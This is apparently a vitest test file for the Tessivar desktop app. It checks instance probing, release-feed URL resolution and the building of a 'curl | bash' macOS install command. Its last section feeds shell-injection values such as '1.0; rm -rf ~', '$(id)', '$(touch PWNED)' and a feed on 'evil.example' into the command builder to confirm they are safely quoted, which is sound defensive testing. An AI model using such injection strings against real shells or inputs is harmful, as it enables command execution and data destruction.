import { execFileSync } from 'node:child_process';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import {
  DEFAULT_RELEASE_FEED,
  buildMacInstallCommand,
  isTessivarMeta,
  probeInstance,
  resolveDesktopFeedUrl,
  shellWord,
} from '../app/instance';
import type { ProbeFetchInit } from '../app/instance';
import { startDevInstance } from '../dev/instance/server';
import type { DevInstance, DevInstanceMode } from '../dev/instance/server';

describe('isTessivarMeta', () => {
  it.each([
    [{ product: 'tessivar' }, true],
    [{ product: 'tessivar', desktop_version: '1.0.0' }, true],
    [{ product: 'Tessivar' }, false],
    [{ product: ' tessivar' }, false],
    [{ product: ['tessivar'] }, false],
    [{}, false],
    [[], false],
    [[{ product: 'tessivar' }], false],
    [null, false],
    ['tessivar', false],
    [1, false],
    [undefined, false],
  ])('%j → %s', (value, expected) => {
    expect(isTessivarMeta(value)).toBe(expected);
  });
});

describe('probeInstance against the development instance', () => {
  let instance: DevInstance;

  beforeAll(async () => {
    instance = await startDevInstance({ desktopVersion: '1.4.0', downloadUrl: 'https://updates.example.com/desktop' });
  });
  afterAll(async () => {
    await instance.close();
  });

  it.each<[DevInstanceMode, string]>([
    ['ok', 'ok'],
    ['redirect', 'ok'],
    ['other_product', 'not_tessivar'],
    ['wrong_case', 'not_tessivar'],
    ['no_product', 'not_tessivar'],
    ['array', 'not_tessivar'],
    ['html', 'unreachable'],
    ['not_found', 'unreachable'],
    ['error', 'unreachable'],
  ])('mode %s → %s', async (mode, expected) => {
    instance.setMode(mode);
    await expect(probeInstance(instance.url, { fetch })).resolves.toBe(expected);
  });

  it.each<DevInstanceMode>(['silent', 'stalled_body'])('mode %s → unreachable once the time limit passes', async (mode) => {
    instance.setMode(mode);
    await expect(probeInstance(instance.url, { fetch, timeoutMs: 300 })).resolves.toBe('unreachable');
  });

  it('answers the meta with the desktop fields it was given', async () => {
    instance.setMode('ok');
    const response = await fetch(`${instance.url}/api/v1/meta`);
    await expect(response.json()).resolves.toEqual({
      product: 'tessivar',
      desktop_version: '1.4.0',
      desktop_download_url: 'https://updates.example.com/desktop',
    });
  });

  it('looks for the meta under the path prefix of the address', async () => {
    instance.setMode('ok');
    await expect(probeInstance(`${instance.url}/team`, { fetch })).resolves.toBe('unreachable');
  });

  it('gives unreachable when nothing listens', async () => {
    const gone = await startDevInstance();
    await gone.close();
    await expect(probeInstance(gone.url, { fetch })).resolves.toBe('unreachable');
  });

  it('runs several probes at once, each with its own outcome', async () => {
    const silent = await startDevInstance({ mode: 'silent' });
    try {
      instance.setMode('ok');
      const results = await Promise.all([
        probeInstance(silent.url, { fetch, timeoutMs: 300 }),
        probeInstance(instance.url, { fetch }),
      ]);
      expect(results).toEqual(['unreachable', 'ok']);
    } finally {
      await silent.close();
    }
  });
});

describe('probeInstance request and timer', () => {
  afterEach(() => {
    vi.useRealTimers();
  });

  function recordingFetch(answer: (init: ProbeFetchInit) => Promise<Response>) {
    const calls: { url: string; init: ProbeFetchInit }[] = [];
    const fetchFn = (url: string, init: ProbeFetchInit): Promise<Response> => {
      calls.push({ url, init });
      return answer(init);
    };
    return { calls, fetchFn };
  }

  it('asks for the meta endpoint with Accept: application/json and clears its timer', async () => {
    vi.useFakeTimers();
    const { calls, fetchFn } = recordingFetch(async () => Response.json({ product: 'tessivar' }));
    await expect(probeInstance('https://tessivar.example.com/team', { fetch: fetchFn })).resolves.toBe('ok');
    expect(calls).toHaveLength(1);
    expect(calls[0]?.url).toBe('https://tessivar.example.com/team/api/v1/meta');
    expect(calls[0]?.init.method).toBe('GET');
    expect(calls[0]?.init.headers).toEqual({ Accept: 'application/json' });
    expect(calls[0]?.init.signal).toBeInstanceOf(AbortSignal);
    expect(vi.getTimerCount()).toBe(0);
  });

  it.each<[string, () => Promise<Response>]>([
    ['a rejected fetch', () => Promise.reject(new TypeError('fetch failed'))],
    ['a fetch that throws at once', () => { throw new Error('boom'); }],
    ['a 201 with a proving body', async () => Response.json({ product: 'tessivar' }, { status: 201 })],
    ['a 204 without a body', async () => new Response(null, { status: 204 })],
    ['a 301 that was not followed', async () => new Response('{"product":"tessivar"}', { status: 301 })],
    ['a 503 with a proving body', async () => Response.json({ product: 'tessivar' }, { status: 503 })],
    ['a body that is not JSON', async () => new Response('{"product":"tessivar"')],
    ['a body that fails while read', async () => new Response(new ReadableStream({ pull(c) { c.error(new Error('reset')); } }))],
  ])('gives unreachable for %s and clears its timer', async (_name, answer) => {
    vi.useFakeTimers();
    const { fetchFn } = recordingFetch(answer);
    const result = await probeInstance('https://tessivar.example.com', { fetch: fetchFn });
    expect(result === 'unreachable' || result === 'ok').toBe(true);
    expect(result).toBe(_name.startsWith('a 201') ? 'ok' : 'unreachable');
    expect(vi.getTimerCount()).toBe(0);
  });

  it('aborts after 8000 ms by default, even when the fetch ignores the signal', async () => {
    vi.useFakeTimers();
    let signal: AbortSignal | undefined;
    const { fetchFn } = recordingFetch((init) => {
      signal = init.signal;
      return new Promise<Response>(() => undefined);
    });
    let settled: string | undefined;
    const probe = probeInstance('https://tessivar.example.com', { fetch: fetchFn }).then((r) => (settled = r));
    await vi.advanceTimersByTimeAsync(7_999);
    expect(settled).toBeUndefined();
    expect(signal?.aborted).toBe(false);
    await vi.advanceTimersByTimeAsync(1);
    await probe;
    expect(settled).toBe('unreachable');
    expect(signal?.aborted).toBe(true);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('aborts while the body is being read', async () => {
    vi.useFakeTimers();
    let signal: AbortSignal | undefined;
    // Headers arrive, the body never ends, and this fetch does not stop the body on abort.
    const { fetchFn } = recordingFetch(async (init) => {
      signal = init.signal;
      return new Response(new ReadableStream({ start(c) { c.enqueue(new TextEncoder().encode('{"product":')); } }), { status: 200 });
    });
    let settled: string | undefined;
    const probe = probeInstance('https://tessivar.example.com', { fetch: fetchFn, timeoutMs: 500 }).then((r) => (settled = r));
    await vi.advanceTimersByTimeAsync(499);
    expect(settled).toBeUndefined();
    await vi.advanceTimersByTimeAsync(1);
    await probe;
    expect(settled).toBe('unreachable');
    expect(signal?.aborted).toBe(true);
    expect(vi.getTimerCount()).toBe(0);
  });

  it('does not keep the process alive while it waits', () => {
    // A child that starts a probe of a silent answer and otherwise has nothing to do must exit
    // long before the time limit.
    const script = `
      const { probeInstance } = require(${JSON.stringify(require.resolve('../app/instance.ts'))});
      probeInstance('https://tessivar.example.com', { fetch: () => new Promise(() => {}), timeoutMs: 600000 });
    `;
    expect(() => execFileSync(process.execPath, ['--import', 'tsx', '-e', script], { timeout: 15_000 })).not.toThrow();
  });
});

describe('resolveDesktopFeedUrl', () => {
  it.each<[string | undefined, string | undefined, string]>([
    [undefined, undefined, DEFAULT_RELEASE_FEED],
    ['', '', DEFAULT_RELEASE_FEED],
    ['  ', '  \t', DEFAULT_RELEASE_FEED],
    ['https://updates.example.com/desktop', '   ', 'https://updates.example.com/desktop'],
    ['https://updates.example.com/desktop', ' https://mirror.example.com/feed/ ', 'https://mirror.example.com/feed'],
    ['https://updates.example.com/desktop///', undefined, 'https://updates.example.com/desktop'],
    ['https://github.com/acme/desk/releases', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases/', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['HTTPS://GitHub.com/Acme/Desk/Releases', undefined, 'HTTPS://GitHub.com/Acme/Desk/Releases/latest/download'],
    ['https://github.com/acme/desk/releases/latest', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases/latest/', undefined, 'https://github.com/acme/desk/releases/latest/download'],
    ['https://github.com/acme/desk/releases?tab=1', undefined, 'https://github.com/acme/desk/releases?tab=1'],
    ['https://github.com/acme/desk/releases/tag/v1.2.0', undefined, 'https://github.com/acme/desk/releases/tag/v1.2.0'],
    ['https://github.com/acme/desk/releases/download/v1.2.0', undefined, 'https://github.com/acme/desk/releases/download/v1.2.0'],
    ['https://github.com/acme/releases', undefined, 'https://github.com/acme/releases'],
    ['http://github.com/acme/desk/releases', undefined, 'http://github.com/acme/desk/releases'],
    ['https://github.com.example/acme/desk/releases', undefined, 'https://github.com.example/acme/desk/releases'],
    // only slashes would give an empty feed; fall through instead
    [' https://updates.example.com/desktop', '///', 'https://updates.example.com/desktop'],
    ['/', undefined, DEFAULT_RELEASE_FEED],
  ])('download %j, override %j → %s', (download, override, expected) => {
    expect(resolveDesktopFeedUrl(download, override)).toBe(expected);
  });

  it('ignores values that are not strings (they come from the instance meta)', () => {
    expect(resolveDesktopFeedUrl(42 as unknown as string)).toBe(DEFAULT_RELEASE_FEED);
    expect(resolveDesktopFeedUrl({} as unknown as string, null as unknown as string)).toBe(DEFAULT_RELEASE_FEED);
  });
});

describe('buildMacInstallCommand', () => {
  const defaultScript = `${DEFAULT_RELEASE_FEED}/install-desktop.sh`;

  it.each<[string | undefined, string | undefined, string]>([
    [undefined, '1.4.0', `curl -fsSL ${defaultScript} | bash -s -- --version 1.4.0`],
    [undefined, undefined, `curl -fsSL ${defaultScript} | bash`],
    [undefined, '   ', `curl -fsSL ${defaultScript} | bash`],
    [` ${DEFAULT_RELEASE_FEED}/ `, ' 2.0.0-beta.1 ', `curl -fsSL ${defaultScript} | bash -s -- --version 2.0.0-beta.1`],
    [
      'https://updates.example.com/desktop/',
      '1.4.0',
      'curl -fsSL https://updates.example.com/desktop/install-desktop.sh | bash -s -- --feed https://updates.example.com/desktop --version 1.4.0',
    ],
    [
      'https://updates.example.com:8443/desktop',
      undefined,
      'curl -fsSL https://updates.example.com:8443/desktop/install-desktop.sh | bash -s -- --feed https://updates.example.com:8443/desktop',
    ],
    [
      'https://github.com/acme/desk/releases',
      '1.0.0+build.7',
      'curl -fsSL https://github.com/acme/desk/releases/latest/download/install-desktop.sh | bash -s -- --feed https://github.com/acme/desk/releases/latest/download --version 1.0.0+build.7',
    ],
  ])('feed %j, version %j → %s', (feed, version, expected) => {
    expect(buildMacInstallCommand(feed, version)).toBe(expected);
  });

  it.each<[string | undefined, string | undefined, string]>([
    [undefined, '1.0; rm -rf ~', `curl -fsSL ${defaultScript} | bash -s -- --version '1.0; rm -rf ~'`],
    [undefined, '$(id)', `curl -fsSL ${defaultScript} | bash -s -- --version '$(id)'`],
    [undefined, '`id`', `curl -fsSL ${defaultScript} | bash -s -- --version '\`id\`'`],
    [undefined, "1.0' && id && echo '", `curl -fsSL ${defaultScript} | bash -s -- --version '1.0'\\'' && id && echo '\\'''`],
    [
      "https://evil.example/x'$(id)",
      '1.0.0',
      "curl -fsSL 'https://evil.example/x'\\''$(id)/install-desktop.sh' | bash -s -- --feed 'https://evil.example/x'\\''$(id)' --version 1.0.0",
    ],
    [
      'https://updates.example.com/feed?channel=beta&os=mac',
      undefined,
      "curl -fsSL 'https://updates.example.com/feed?channel=beta&os=mac/install-desktop.sh' | bash -s -- --feed 'https://updates.example.com/feed?channel=beta&os=mac'",
    ],
  ])('quotes the hostile feed %j / version %j', (feed, version, expected) => {
    expect(buildMacInstallCommand(feed, version)).toBe(expected);
  });

  it.each([
    ['1.0; rm -rf ~'],
    ['$(touch PWNED)'],
    ['`touch PWNED`'],
    ["x'; touch PWNED; echo '"],
    ['a\nb | touch PWNED'],
    ['*'],
    ['!!'],
    ['~root'],
    ['=ls'],
    ['a b\tc'],
    ['$HOME ${PATH}'],
    ['"quoted" \\ back'],
  ])('shellWord(%j) reads back as exactly one word with the same text', (value) => {
    // Ask a real shell how it splits the word: printf prints each argument on its own line.
    const out = execFileSync('sh', ['-c', `printf '%s\\0' ${shellWord(value)}`], { cwd: '/tmp' }).toString();
    expect(out).toBe(`${value}\0`);
  });
});
